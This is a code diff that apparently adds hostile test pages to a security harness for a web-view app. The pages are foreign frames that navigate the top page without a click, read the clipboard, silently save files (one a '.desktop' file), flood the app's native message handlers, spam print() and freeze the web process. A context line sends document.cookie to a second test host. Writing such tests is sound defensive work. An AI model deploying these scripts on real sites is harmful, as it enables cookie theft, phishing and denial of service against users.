@@ -23,6 +23,62 @@ export function embedUrls(links: SiteLinks): string[] {
   ];
 }
 
+function attackPage(
+  name: string,
+  links: SiteLinks,
+  query: URLSearchParams,
+): ForeignResponse | null {
+  const second = links.frameUrl ?? links.secondUrl;
+  const big = ' style="width:100%;height:260px;border:0"';
+  switch (name) {
+    case 'chain':
+      return page(
+        'home',
+        'Moved by a frame',
+        frame('frame', `${second}foreign/frame/top-chain?n=${query.get('n') ?? '0'}`),
+      );
+    case 'shadow':
+      // As web components do: the delegated frames sit in a closed shadow root.
+      return page(
+        'home',
+        'Delegated frames in a shadow root',
+        `<div id="host"></div><script>
+  const root = document.getElementById('host').attachShadow({ mode: 'closed' });
+  root.innerHTML = ${JSON.stringify(
+    frame('media', `${second}media`, ' allow="camera; microphone"') +
+      frame('geo', `${second}geo`, ' allow="geolocation"'),
+  )};
+</script>`,
+      );
+    case 'to-saver':
+      return page(
+        'home',
+        'A link to another site',
+        `<a id="to-saver" href="${escapeHtml(second)}foreign/saver" style="padding:40px 0">Another site</a>`,
+      );
+    case 'own-clipboard':
+      // The home page's own read, after the user's click on its button.
+      return page(
+        'home',
+        'The home page reads the clipboard',
+        `<button id="read" style="width:100%;height:120px">Read</button>${heartbeat}${clipboardRead('#read')}`,
+      );
+    default:
+      if (!(frameAttacks as readonly string[]).includes(name)) return null;
+      return page(
+        'home',
+        `A frame of another site: ${name}`,
+        frame('frame', `${second}foreign/frame/${name}`, big) +
+          heartbeat +
+          // WebKit holds a frame's print() back while the top document loads, which the
+          // long poll keeps it doing: this page takes no commands once it has loaded.
+          (name === 'printer'
+            ? `<script>addEventListener('load', () => galtrivaneStopDriving())</script>`
+            : ''),
+      );
+  }
+}
+
 const page = (role: SiteRole, title: string, body: string): ForeignResponse => ({
   status: 200,
   body: layout(role, title, body),
@@ -31,12 +87,139 @@ const page = (role: SiteRole, title: string, body: string): ForeignResponse => (
 const frame = (id: string, src: string, extra = ''): string =>
   `<iframe id="${id}" src="${escapeHtml(src)}" style="width:90%;height:120px;border:0"${extra}></iframe>`;
 
+/** How many times the page that turns into a file was asked for: it is a page only once. */
+let flipRequests = 0;
+
+/** The attacks of another site's frame in the home page, by the frame's name under /foreign/frame/. */
+export const frameAttacks = [
+  'sticky',
+  'clipboard',
+  'saver',
+  'flood',
+  'printer',
+  'back',
+  'spin',
+] as const;
+export type FrameAttack = (typeof frameAttacks)[number];
+
+/** The frame's first hop of the chain that moves the home page without a click. */
+export const chainStart = '/foreign/attack/chain?n=0';
+
+// The home page's heartbeat: it keeps beating while the web process is not frozen.
+const heartbeat = `<script>setInterval(() => window.galtrivaneReport && galtrivaneReport('beat'), 700)</script>`;
+
+const clipboardRead = (selector: string): string => `<script>
+  document.querySelector(${JSON.stringify(selector)}).addEventListener('click', (event) => {
+    if (!event.isTrusted) return;
+    navigator.clipboard.readText().then(
+      () => galtrivaneReport('clipboard', { ok: true }),
+      (e) => galtrivaneReport('clipboard', { ok: false, name: e.name }));
+  });
+</script>`;
+
+/** The pages of another site that try, without a click of their own, to act as the home page. */
+function foreignFrame(name: string, links: SiteLinks, query: URLSearchParams): string | null {
+  const second = links.frameUrl ?? links.secondUrl;
+  const home = links.homeUrl;
+  const cover = `<div id="cover" style="position:fixed;inset:0;background:#123"></div>`;
+  switch (name) {
+    case 'top-chain': {
+      // Moves the home page, without a click, to home URLs the external-link rules match,
+      // ten times over, then to a home URL that answers with a file.
+      const n = Number(query.get('n') ?? '0');
+      const match =
+        n === 0 ? 'ref=play.google.com' : n === 1 ? 'u=facebook.com/x' : 'x=instagram.com';
+      const next =
+        n < 10
+          ? `${home}foreign/attack/chain?n=${n + 1}&${match}`
+          : `${home}foreign/home-attachment?u=facebook.com/x`;
+      return `<script>setTimeout(() => { top.location = ${JSON.stringify(next)}; }, 150)</script>`;
+    }
+    case 'sticky':
+      // One click anywhere (not on a link) lends the frame a sticky activation: then it tries
+      // another app, WhatsApp, a file and a look-alike page in the top frame, one by one.
+      return `${cover}<script>
+  const targets = ['mailto:frame@galtrivane.test', 'https://wa.me/15550100',
+    ${JSON.stringify(`${second}foreign/attachment`)}, ${JSON.stringify(`${second}foreign/look-alike`)}];
+  addEventListener('click', (event) => {
+    if (!event.isTrusted) return;
+    targets.forEach((target, index) => setTimeout(() => {
+      try { top.location = target; } catch (e) {}
+      if (index === targets.length - 1) setTimeout(() => galtrivaneReport('sticky-done'), 1500);
+    }, 800 * (index + 1)));
+  }, { once: true });
+</script>`;
+    case 'clipboard':
+      return `${cover}${clipboardRead('#cover')}`;
+    case 'saver':
+      return `<script>${savesFiles(second)}</script>`;
+    case 'flood':
+      // The app's own handlers, from a frame: none may be reachable, and what is posted must
+      // not grow the app.
+      return `<script>
+  const handlers = (window.webkit && window.webkit.messageHandlers) || {};
+  const reachable = ['galtrivaneScrollState', 'galtrivaneFrames'].filter((name) => handlers[name]);
+  galtrivaneReport('flood', { reachable });
+  const big = 'x'.repeat(32 * 1024 * 1024);
+  let posted = 0;
+  const timer = setInterval(() => {
+    for (const name of reachable) {
+      try { handlers[name].postMessage(big); handlers[name].postMessage('{"atTop":false}'); posted += 1; } catch (e) {}
+    }
+  }, 50);
+  setTimeout(() => { clearInterval(timer); galtrivaneReport('flood-done', { posted }); }, 6000);
+</script>`;
+    case 'printer':
+      // WebKit holds print() back while the document loads, which the long poll keeps it doing.
+      return `<script>
+  addEventListener('load', () => setTimeout(() => {
+    galtrivaneStopDriving();
+    let tries = 0;
+    const timer = setInterval(() => {
+      tries += 1;
+      print();
+      if (tries === 10) { clearInterval(timer); galtrivaneReport('printed', { tries }); }
+    }, 200);
+  }, 300));
+</script>`;
+    case 'back':
+      return `<script>setTimeout(() => { history.back(); galtrivaneReport('back-tried'); }, 800)</script>`;
+    case 'spin':
+      // Holds the web process for good, a while after the page has loaded.
+      return `<script>setTimeout(() => { galtrivaneReport('spinning'); setTimeout(() => { for (;;) {} }, 300); }, 1000)</script>`;
+    default:
+      return null;
+  }
+}
+
+/** A page's script that saves files without a click: `<a download>`, `blob:` and `data:`. */
+function savesFiles(base: string): string {
+  return `
+  const save = (href, name) => {
+    const link = Object.assign(document.createElement('a'), { href, download: name });
+    document.body.appendChild(link);
+    link.click();
+  };
+  save(${JSON.stringify(`${base}foreign/attachment`)}, 'attached.bin');
+  setTimeout(() => save(URL.createObjectURL(new Blob(['[Desktop Entry]\\nExec=true\\n'])), 'x.desktop'), 300);
+  setTimeout(() => save('data:application/octet-stream,not%20for%20you', 'data.bin'), 600);
+  setTimeout(() => galtrivaneReport('saved-tried'), 1200);`;
+}
+
 export function foreignResponse(
   role: SiteRole,
   path: string,
   links: SiteLinks,
+  query: URLSearchParams = new URLSearchParams(),
 ): ForeignResponse | null {
   const second = links.frameUrl ?? links.secondUrl;
+  if (role === 'home' && path.startsWith('/foreign/attack/')) {
+    return attackPage(path.slice('/foreign/attack/'.length), links, query);
+  }
+  if (role === 'second' && path.startsWith('/foreign/frame/')) {
+    const body = foreignFrame(path.slice('/foreign/frame/'.length), links, query);
+    return body === null ? null : page(role, 'A frame of another site', body);
+  }
   const leak = (from: string): string =>
     `fetch('${second}${leakPath.slice(1)}?from=${from}&'+document.cookie)`;
   if (role === 'home') {
@@ -80,6 +263,15 @@ export function foreignResponse(
         );
       case '/foreign/to-file':
         return { status: 302, body: '', headers: { location: 'file:///etc/hostname' } };
+      case '/foreign/home-attachment':
+        return {
+          status: 200,
+          body: 'not for you\n',
+          headers: {
+            'content-type': 'application/octet-stream',
+            'content-disposition': 'attachment; filename="home-file.bin"',
+          },
+        };
       default:
         return null;
     }
@@ -108,6 +300,35 @@ export function foreignResponse(
           'content-disposition': 'attachment; filename="frame-file.bin"',
         },
       };
+    case '/foreign/look-alike':
+      return page(role, 'Sign in to the home site', '<p>A look-alike of the home site.</p>');
+    case '/foreign/saver':
+      // Another site's page in the main frame: it saves files without a click, then reloads
+      // itself, its second answer being a file.
+      flipRequests = 0;
+      return page(
+        role,
+        'Another site saving files',
+        `<script>${savesFiles(second)}
+  setTimeout(() => { location.href = '/foreign/flip'; }, 1600);</script>`,
+      );
+    case '/foreign/flip':
+      flipRequests += 1;
+      if (flipRequests > 1) {
+        return {
+          status: 200,
+          body: 'not for you either\n',
+          headers: {
+            'content-type': 'application/octet-stream',
+            'content-disposition': 'attachment; filename="flip.bin"',
+          },
+        };
+      }
+      return page(
+        role,
+        'A page that is a file next time',
+        `<script>setTimeout(() => { galtrivaneReport('reloading'); location.reload(); }, 500)</script>`,
+      );
     case leakPath:
       return { status: 204, body: '' };
     default:
